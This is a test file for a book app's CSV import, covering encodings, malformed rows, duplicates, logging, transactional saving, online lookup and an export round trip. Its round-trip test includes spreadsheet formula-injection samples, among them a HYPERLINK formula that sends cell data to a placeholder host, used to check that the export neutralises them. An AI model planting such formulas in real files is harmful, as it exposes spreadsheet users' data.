/*
 * Exercises the CSV book import from file bytes to stored books, against a test store and the
 * platform file system. Each import test hands its CSV to runImport, which writes it to one fixed
 * path, runs a new BookImport on the shared data source and gathers the outcome into a Run.
 * Assertions then compare that Run, the reloaded collection and any log file read back from disk.
 * The store, the data source and the import folder are set up afresh around each test, so a test
 * that imports twice sees the books of its first run. Two tests replace shared state, a prototype
 * method and the registered store, and must put it back.
 */
import { beforeAll, afterEach, beforeEach, describe, expect, it } from 'vitest';
import { QzProgressDialog } from '../foundation/interaction/qz_progress_dialog';
import { Book } from '../models/book';
import { DataObjectStoreRegistry } from '../models/data_object_store';
import { MemoryDataObjectStore } from '../models/data_object_test_support';
import type { BookImportRowValue } from '../models/book_import_row_value';
import { getFileSystem } from '../platform/file_system';
import { BooksDataSource } from '../storage/books_data_source';
import { newBook, openTestStore, type StorageFixture } from '../storage/test_support';
import { AppImportDuplicateCheckingMethod as Dup, AppImportLoggingMethod as Log } from './app_import_options';
import { maxTypedTextLength } from '../models/qz_data_column';
import { BookImport, bookImportSummaryDetails, maxImportFileBytes, type BookImportLookup } from './book_import';
import { QzDataSourceExport, QzDataSourceExportOutputFormats } from './qz_data_source_export';
import { AppGlobalObjects, loadAppDatabaseCode } from '../shell/app_global_objects';

// The user's database code loads on demand in the app; here it is loaded up front.
beforeAll(() => loadAppDatabaseCode());

const folder = '/documents/imports';
const logs = '/documents/support/logs';
/**
 * execute shows its error dialog for a mounted context alone, so with mounted false a refused
 * import would end without the message the tests look for.
 */
const context = { mounted: true };
let fx: StorageFixture;
let ds: BooksDataSource;

// The store opens before the data source is created and loaded, because loadAll reads from it.
// runImport needs the folder to write its CSV into.
beforeEach(async () => {
  fx = await openTestStore();
  await getFileSystem().createDirectory(folder);
  ds = new BooksDataSource();
  await ds.loadAll();
});
afterEach(async () => {
  await fx.close();
  await getFileSystem().deleteDirectory(folder, { recursive: true });
  // The logs folder is there only after a run that wrote a log, hence the check. Leftover logs
  // would also matter: a file of the same second gives the next log a "_2" suffix, which the name
  // pattern in the duplicates test does not match.
  if (await getFileSystem().exists(logs)) await getFileSystem().deleteDirectory(logs, { recursive: true });
});

/**
 * What one import left behind. A failed import throws before _finish, so onImportDone is not
 * called and message stays undefined while error holds the text shown. logFile is null both when
 * logging is off and when there was nothing to log.
 */
interface Run {
  message: string | undefined;
  logFile: string | null;
  error: string | undefined;
}

/**
 * Runs one import with duplicates ignored and nothing logged unless the options say otherwise.
 * Passing a lookup is also what turns online completion on. execute reports failures in a dialog
 * instead of throwing, so callers must check run.error.
 */
async function runImport(
  file: string | Uint8Array,
  options: { dup?: Dup; log?: Log; lookup?: BookImportLookup; dialog?: QzProgressDialog } = {},
): Promise<Run> {
  const path = `${folder}/books.csv`;
  await getFileSystem().writeFile(path, file);
  const run: Run = { message: undefined, logFile: null, error: undefined };
  // The fixture's error list keeps growing within a test. Remembering its length lets the slice
  // below pick out errors of this run alone, so a second import does not report the first one's
  // failure.
  const errorsBefore = fx.errors().length;
  await new BookImport(ds, { logsDirectory: logs, lookup: options.lookup }).execute(
    context,
    options.dup ?? Dup.ignoreAndLog,
    path,
    options.log ?? Log.none,
    options.lookup !== undefined,
    async ({ logFile, message }) => {
      run.message = message;
      run.logFile = logFile;
    },
    { progressDialog: options.dialog },
  );
  run.error = fx.errors().slice(errorsBefore).at(-1);
  return run;
}

/**
 * Reads the list anew at each call, because an import reloads the collection. Sorting makes the
 * comparison independent of the order in which the books were loaded.
 */
const titles = () => ds.allDataObjectsList.objects.map((b) => b.title).sort();
/**
 * The match is exact, trailing spaces included, and the first of several equal titles is returned.
 */
const bookOf = (title: string) => ds.allDataObjectsList.objects.find((b) => b.title === title);

describe('reading the file', () => {
  it('imports quoted cells with commas, doubled quotes and line breaks, CR LF ends, Latin-1 text and the spreadsheet form of an ISBN', async () => {
    const csv =
      'Title, Author ,Number Of Pages,isbn13,Date Read,My Notes\r\n' +
      'Dune,Frank Herbert,412,"=""9780441013593""",2024-03-01,"Said ""read it"",\r\nthen again"\r\n' +
      'Émile,Jean-Jacques Rousseau,,,,\r\n';
    // Turns each character into one byte. É becomes the single byte 0xC9 followed by a plain "m",
    // which is not valid UTF-8, so the text comes out right only if it is read as Latin-1.
    const latin1 = Uint8Array.from(csv, (c) => c.charCodeAt(0));
    const run = await runImport(latin1);
    expect(run.error).toBeUndefined();
    expect(run.message).toBe('2 books imported!');
    const dune = bookOf('Dune');
    // The ISBN cell reads as ="9780441013593" once its quotes are undoubled; the import then
    // strips the equals sign and quotes, and the 13 characters left go to isbn_13. The CR LF
    // inside the note is a line feed here because line ends are unified before the cells are
    // split.
    expect([dune?.Author, dune?.pageCount, dune?.isbn_13, dune?.notes]).toEqual(['Herbert, Frank', 412, '9780441013593', 'Said "read it",\nthen again']);
    expect(dune?.readingsList.toJson()).toHaveLength(1);
    expect(bookOf('Émile')?.Author).toBe('Rousseau, Jean-Jacques');
  });

  it.each([
    ['a file in no known encoding (UTF-16)', new Uint8Array([0xff, 0xfe, 0x54, 0x00]), 'File encoding could not be determined.'],
    ['CR-only line ends', 'title,Author\rDune,Herbert\r', 'File encoding could not be determined.'],
    ['no comma', 'title\nDune\n', 'File encoding could not be determined.'],
    ['a header only', 'title,Author\n', `No data found in file ${folder}/books.csv!`],
    [
      'repeated headers',
      'Title,Author,title,ISBN 13,isbn13\nDune,Herbert,Dune,1,1\n',
      'The following columns have been defined more than once in import header: [title, isbn13].',
    ],
    ['no known header', 'name,writer\nDune,Herbert\n', 'No import columns found!'],
  ])('refuses %s with its message and imports nothing', async (_case, file, message) => {
    // The header-only case fails the check for at least two rows. Repeats are found on normalized
    // names, so "ISBN 13" and "isbn13" collide, but the message quotes the later cell as it was
    // written.
    const run = await runImport(file);
    expect(run.error).toBe(message);
    expect(run.message).toBeUndefined();
    expect(titles()).toEqual([]);
  });

  it('refuses a file over the size limit before reading it as text', async () => {
    // One byte over 32 * 1024 * 1024, the smallest size that is refused, since a file of exactly
    // the limit passes the check.
    const big = new Uint8Array(maxImportFileBytes + 1).fill(0x61);
    // A proper header at the start leaves size as the reason for refusal; a file without a comma
    // would be turned away with the encoding message instead.
    big.set(new TextEncoder().encode('title,Author\n'));
    const run = await runImport(big);
    expect(run.error).toBe(`The file ${folder}/books.csv is larger than an import can take (32 MB); nothing was imported.`);
  });
});

describe('rows', () => {
  it('skips short rows, takes the series from a bracketed title (its trailing space kept), and routes ISBNs by their length', async () => {
    const csv = [
      'title,Author,isbn,series',
      '"Dune (Dune Chronicles, #1)",Frank Herbert,9780441013593,',
      'Short row',
      'Emma,Jane Austen,0141439580,Classics',
      'Bad check,Nobody,9780441013594,',
    ].join('\n');
    const run = await runImport(csv);
    expect(run.message).toBe('3 books imported!\n\n1 row was not imported:\nLine 3: it has 1 cell, and the header needs 4.');
    const dune = bookOf('Dune ');
    expect([dune?.series, dune?.isbn_13, dune?.isbn_10]).toEqual(['Dune Chronicles, #1', '9780441013593', null]);
    expect([bookOf('Emma')?.isbn_10, bookOf('Emma')?.series]).toEqual(['0141439580', 'Classics']);
    // A wrong check digit is kept as text, but the row counts as one without an ISBN.
    expect(bookOf('Bad check')?.isbn_13).toBe('9780441013594');
  });

  // The last column is the expected log: an empty list means logging was on but had nothing to
  // tell, null means it was off. Without duplicate checking no row counts as a duplicate, so even
  // logAll writes no file there.
  it.each([
    [Dup.none, Log.logAll, ['Dune', 'Dune', 'Dune', 'Emma'], []],
    [
      Dup.addAndLog,
      Log.logErrors,
      ['Dune', 'Dune', 'Dune', 'Emma'],
      [
        'Import Row #00001 is a duplicate with ISBN #9780441013593 and was added to books database.',
        'Import Row #00003 is a duplicate with ISBN #9780441013593 and was added to books database.',
      ],
    ],
    [
      Dup.ignoreAndLog,
      Log.logAll,
      ['Dune', 'Emma'],
      [
        'Import Row #00001 is a duplicate with ISBN #9780441013593 and was skipped.',
        'Import Row #00003 is a duplicate with ISBN #9780441013593 and was skipped.',
      ],
    ],
    [Dup.ignoreAndLog, Log.none, ['Dune', 'Emma'], null],
  ])('duplicates by ISBN with %s and logging %s', async (dup, log, expected, lines) => {
    // This book is in the collection before the import, so both Dune rows clash with it, and the
    // second is reported as in the collection, not as on an earlier line. It also explains the
    // expected.length - 1 below: four titles mean three imported.
    await ds.allDataObjectsList.addObject(newBook('Dune', { isbn_13: '9780441013593' }));
    const csv = 'title,isbn_13\nDune,9780441013593\nEmma,9780141439587\nDune,9780441013593\n';
    const run = await runImport(csv, { dup, log });
    expect(titles()).toEqual(expected);
    // Dropped duplicates are named in the summary whatever the logging.
    const skipped =
      dup === Dup.ignoreAndLog
        ? '\n\n2 rows were not imported:\nLine 2: its ISBN 9780441013593 is already in the collection.\nLine 4: its ISBN 9780441013593 is already in the collection.'
        : '';
    if (lines === null || lines.length === 0) {
      expect(run.logFile).toBeNull();
      expect(run.message).toBe(`${expected.length - 1} books imported!${skipped}`);
      return;
    }
    expect(run.logFile).toMatch(/^\/documents\/support\/logs\/BooksImport_\d{4}_\d{2}_\d{2}_\d{2}_\d{2}_\d{2}\.err$/);
    // Log lines are sorted as text before writing. The zero-padded row numbers make that order the
    // row order.
    expect(new TextDecoder().decode(await getFileSystem().readFile(run.logFile ?? ''))).toBe(lines.join('\n'));
    expect(run.message).toBe(`${expected.length - 1} books imported!\n\nThe errors were written to file '${run.logFile}'${skipped}`);
  });

  it('tells which rows it did not take and which values it read otherwise, with their lines, and reads on past a quote that never closes', async () => {
    const csv = [
      'title,Author,Number Of Pages,image',
      'Good,Ann Able,100,',
      '"Open quote,Bo Best,200,',
      'After,Cy Cole,abc,',
      'Short,Di Dunn',
      'Bad picture,Ed Eve,1,not base64!',
      '"Spans',
      'two lines",Fay Fox,12.5,',
      '',
    ].join('\n');
    const summary = [
      '',
      '2 rows were not imported:',
      'Line 5: it has 2 cells, and the header needs 4.',
      'Line 6: no book could be made of it: The image text is not valid Base64 data.',
      '',
      '3 warnings:',
      'Line 3 has a quote that opens a cell and never closes; the rest of the line was read as it stands.',
      'Line 4 has "abc" as pageCount, which is not a whole number; it was read as 0.',
      'Line 7 has "12.5" as pageCount, which is not a whole number; it was read as 0.',
    ];
    // With logging off, the summary still names skipped rows and warnings, as both are collected
    // whatever the logging method.
    const quiet = await runImport(csv, { dup: Dup.none });
    expect(quiet.message).toBe(['4 books imported!', ...summary].join('\n'));
    expect(titles()).toEqual(['"Open quote', 'After', 'Good', 'Spans\ntwo lines']);

    const logged = await runImport(csv, { dup: Dup.none, log: Log.logAll });
    expect(logged.message).toBe(['4 books imported!', '', `The errors were written to file '${logged.logFile}'`, ...summary].join('\n'));
    expect(new TextDecoder().decode(await getFileSystem().readFile(logged.logFile ?? '')).split('\n')).toEqual([
      'Import Row #00002 has a quote that opens a cell and never closes; the rest of the line was read as it stands.',
      'Import Row #00003 has "abc" as pageCount, which is not a whole number; it was read as 0.',
      'Import Row #00004 (line 5) was skipped: it has 2 cells, and the header needs 4.',
      'Import Row #00005 (line 6) was skipped: no book could be made of it: The image text is not valid Base64 data.',
      'Import Row #00006 has "12.5" as pageCount, which is not a whole number; it was read as 0.',
    ]);
  });

  it("does not take a row that makes no book, nor one with a cell longer than any field takes, but a picture's text may be longer", async () => {
    // Exactly 16,384 characters, the longest text a field takes; the next row adds one letter to
    // cross the limit.
    const longest = 'x'.repeat(maxTypedTextLength);
    // 16,384 bytes become 5,462 groups of four Base64 characters, 21,848 in all, so this cell is
    // over the text limit and passes only because the image column is exempt. Masking with 0xff
    // keeps the character codes within what btoa accepts.
    const picture = btoa(String.fromCharCode(...Array.from({ length: maxTypedTextLength }, (_, i) => i & 0xff)));
    const csv = [
      'Title,Author,image,shelf',
      `${longest},Ann Able,,`,
      `${longest}y,Bo Best,,`,
      `Cover,Cy Cole,${picture},`,
      ',,,',
      ' , ,,read by nobody',
      ',Dee Dunn,,',
    ].join('\n');
    const run = await runImport(csv, { dup: Dup.none });
    expect(run.message).toBe(
      [
        '3 books imported!',
        '',
        '3 rows were not imported:',
        'Line 3: its "Title" cell holds 16,385 characters, and a field takes at most 16,384.',
        'Line 5: its cells are all empty.',
        'Line 6: it holds no value in any column the import reads.',
      ].join('\n'),
    );
    // Compared by author because the last row has no title: one filled column that the import
    // reads is enough to make a book.
    expect(ds.allDataObjectsList.objects.map((b) => b.Author).sort()).toEqual(['Able, Ann', 'Cole, Cy', 'Dunn, Dee']);
    expect(bookOf(longest)?.Author).toBe('Able, Ann');
    expect((await bookOf('Cover')?.loadAttachment())?.length).toBe(maxTypedTextLength);
    // A blank line is passed over quietly, also when the only column read is the first.
    expect((await runImport('title,shelf\nDune,x\n\nEmma,y\n', { dup: Dup.none })).message).toBe('2 books imported!');
  });

  it('names ten rows of a list in file order and counts the rest', () => {
    const skipped = Array.from({ length: 12 }, (_, i) => ({ rowNumber: 12 - i, line: 13 - i, reason: 'short.', loggedApart: false }));
    const lines = bookImportSummaryDetails(skipped, []);
    expect(lines.slice(0, 4)).toEqual(['', '12 rows were not imported:', 'Line 2: short.', 'Line 3: short.']);
    expect(lines.slice(-2)).toEqual(['Line 11: short.', '…and 2 more.']);
    expect(bookImportSummaryDetails([], [])).toEqual([]);
  });

  it('leaves an impossible date empty and logs it; a second log of the same second takes a suffix', async () => {
    const csv = 'title,dateAdded\nLeap,31-02-2024\n';
    const first = await runImport(csv, { dup: Dup.none, log: Log.logAll });
    const second = await runImport(csv, { dup: Dup.none, log: Log.logAll });
    expect(bookOf('Leap')?.dateAdded).not.toBeNull();
    const text = new TextDecoder().decode(await getFileSystem().readFile(first.logFile ?? ''));
    expect(text).toBe('Import Row #00001 has "31-02-2024" as dateAdded, which is not a date; it was left empty.');
    // Only a difference is asserted, since the clock may move on between the runs: the second name
    // then has a later time stamp instead of the suffix.
    expect(second.logFile).not.toBe(first.logFile);
    // The log is written as a .part file and renamed when complete, so none may remain after a
    // success.
    expect((await getFileSystem().list(logs)).every((entry) => !entry.name.endsWith('.part'))).toBe(true);
  });
});

describe('all or nothing', () => {
  it('saves nothing when one book cannot be stored, and nothing after a cancel', async () => {
    const csv = 'title,Author\nA,X\nB,X\nC,X\n';
    const save = Book.prototype.saveData;
    // A plain function, not an arrow, because it needs the book as its own this. A and B still go
    // through the real save, so the test shows that their prepared statements are dropped along
    // with the failing C.
    Book.prototype.saveData = async function (this: Book, args) {
      if (this.title === 'C') throw new Error('disk trouble');
      return save.call(this, args);
    };
    try {
      const run = await runImport(csv, { dup: Dup.none });
      expect(run.error).toBe('No books imported because of following exception: disk trouble');
    } finally {
      // The prototype is shared by the whole module; left patched, it would break later saves of a
      // book titled C.
      Book.prototype.saveData = save;
    }
    expect(titles()).toEqual([]);

    const dialog = new QzProgressDialog();
    const update = dialog.updateValues.bind(dialog);
    // Cancels when the saving message arrives, which is after all books are built and before the
    // first batch is written. The original method is bound beforehand so the replacement can still
    // pass the values on.
    dialog.updateValues = async (values) => {
      if (values.messageText === 'Saving imported books to database....') dialog.cancel();
      await update(values);
    };
    const cancelled = await runImport(csv, { dup: Dup.none, dialog });
    // The cancellation keeps its own text: saveBooksToDatabase rethrows it as it is, while other
    // failures get the "No books imported" prefix.
    expect(cancelled.error).toBe('User canceled!');
    expect(titles()).toEqual([]);
  });

  // The missing transaction is noticed only at the saving step, after the rows were parsed and the
  // books built, so the empty memory store proves that no book was saved on its own.
  it('refuses a store without transactions as it does a closed database', async () => {
    const memory = new MemoryDataObjectStore();
    DataObjectStoreRegistry.setStore(memory);
    try {
      const run = await runImport('title,Author\nA,X\n', { dup: Dup.none });
      expect([run.error, memory.rows.size]).toEqual(['No books imported because of following exception: The user database is not open.', 0]);
    } finally {
      DataObjectStoreRegistry.setStore(undefined);
    }
  });
});

describe('online completion', () => {
  it("matches answers to rows by the row they answer, keeps the row's own picture when the answer has none, and logs what was not found", async () => {
    const own = Uint8Array.of(9, 9, 9);
    const cover = Uint8Array.of(1, 2, 3);
    const asked: string[] = [];
    const lookup: BookImportLookup = {
      query: async (service, rows) => {
        asked.push(`${service}: ${rows.map((r) => r.isbn).join(' ')}`);
        // Answers carry another ISBN form than the row: the row they answer decides.
        const answer = (row: BookImportRowValue, title: string, picture: Uint8Array | null) => {
          // An answer needs an ISBN and a service object, or buildBookImportList rejects it with
          // an error; the empty openLibraryBook set below is enough for that check.
          const book = newBook(title, { isbn_13: '9999999999999', attachment: picture });
          book.lookupRow = row;
          book.openLibraryBook = {};
          return book;
        };
        if (service === 'openLibrary')
          return rows
            .filter((r) => r.isbn !== '9780141439587')
            .map((r) => answer(r, r.isbn === '0441013597' ? 'Found without cover' : 'Found', r.isbn === '0441013597' ? null : cover));
        return [];
      },
      // The CSV has no title column, so the title a book ends up with shows which answer reached
      // its row.
      resolveFields: (row, answer) => row.addColumnIfNotFound('title', answer.title),
    };
    const image = btoa(String.fromCharCode(...own));
    const csv = `isbn,image,Author\n9780441013593,,Ann Able\n0441013597,${image},Bo Best\n9780141439587,,Cy Cole\n,,Di Dunn\n`;
    const run = await runImport(csv, { dup: Dup.none, log: Log.logAll, lookup });
    // Queries follow ISBN text order, not file order, and the row without an ISBN is not asked
    // about. 0441013597 goes to Google Books as well because its first answer had no cover; that
    // answer is set aside and used when nothing better comes.
    expect(asked).toEqual(['openLibrary: 0441013597 9780141439587 9780441013593', 'googleBooks: 0441013597 9780141439587']);
    const byAuthor = (name: string) => ds.allDataObjectsList.objects.find((b) => b.Author === name);
    expect([byAuthor('Able, Ann')?.title, await byAuthor('Able, Ann')?.loadAttachment()]).toEqual(['Found', cover]);
    expect([byAuthor('Best, Bo')?.title, await byAuthor('Best, Bo')?.loadAttachment()]).toEqual(['Found without cover', own]);
    // A row nobody answered is still imported from its own cells, here an author without a title.
    expect(byAuthor('Cole, Cy')?.title ?? null).toBeNull();
    expect(ds.allDataObjectsList.objects).toHaveLength(4);
    // One line is the whole log. The answer without a cover causes no error, because the row's own
    // picture fills the gap, and rows without an ISBN are not reported as not found.
    expect(new TextDecoder().decode(await getFileSystem().readFile(run.logFile ?? ''))).toBe(
      'Import Row #00003 with ISBN #9780141439587 was not found online but added to database.',
    );
  });
});

describe('round trip', () => {
  it('exports CSV that imports into an empty collection with the same titles, authors, ISBNs, dates and numbers', async () => {
    // Built from local date parts, and compared through toDateString, so only the calendar day has
    // to survive the trip.
    const added = new Date(2024, 2, 5);
    // 1234 is large enough to be exported with a grouping comma, as "1,234"; the import removes
    // such commas from number columns before reading them.
    await ds.allDataObjectsList.addObject(newBook('Dune', { Author: 'Herbert, Frank', isbn_13: '9780441013593', dateAdded: added, pageCount: 1234 }));
    await ds.allDataObjectsList.addObject(newBook('Emma, "a novel"', { Author: 'Austen, Jane', isbn_10: '0141439580', dateAdded: added, pageCount: 474 }));
    // Texts a spreadsheet would run leave with an apostrophe and come back without it; one that had its own keeps it.
    for (const [title, notes] of [
      ['+1+1', '=HYPERLINK("http://x/?"&A1,"click")'],
      ['-2+3', '@SUM(1)'],
      ["'=1+1", "'plain"],
      ["''-1", '=1'],
    ]) {
      await ds.allDataObjectsList.addObject(newBook(title, { Author: 'Doe, Jane', notes, dateAdded: added, pageCount: 1 }));
    }
    // Reduces books to comparable values sorted by title, since the reloaded order may differ from
    // the order in which they were added.
    const fields = (books: readonly Book[]) =>
      books
        .map((b) => [b.title, b.Author, b.notes, b.isbn_10, b.isbn_13, b.dateAdded?.toDateString(), b.pageCount])
        .sort((a, b) => String(a[0]).localeCompare(String(b[0])));
    const before = fields(ds.allDataObjectsList.objects);
    const path = `${folder}/export.csv`;
    const names = ds.allDataObjectsList.createObject().getFieldNames(['isExportable']);
    await new QzDataSourceExport(names, null, ds.allDataObjectsList, path, QzDataSourceExportOutputFormats.Csv).onExportDatabaseExecute({
      progressDialog: new QzProgressDialog(),
    });
    const exported = await getFileSystem().readFile(path);
    expect(new TextDecoder().decode(exported)).toContain(`"'+1+1"`);

    const store = AppGlobalObjects.instance.appDatabase;
    // Empties the stored books, and the reload that follows brings the in-memory list in step, so
    // whatever is compared at the end can come only from the exported file.
    await store.transaction((tx) => store.deleteAll(tx, new QzProgressDialog(), ['Book']));
    await ds.loadAll();
    expect(titles()).toEqual([]);
    // The exported bytes are passed on undecoded, so the import's own decoding is part of the
    // trip.
    const run = await runImport(exported, { dup: Dup.none });
    expect(run.error).toBeUndefined();
    expect(fields(ds.allDataObjectsList.objects)).toEqual(before);
  });
});
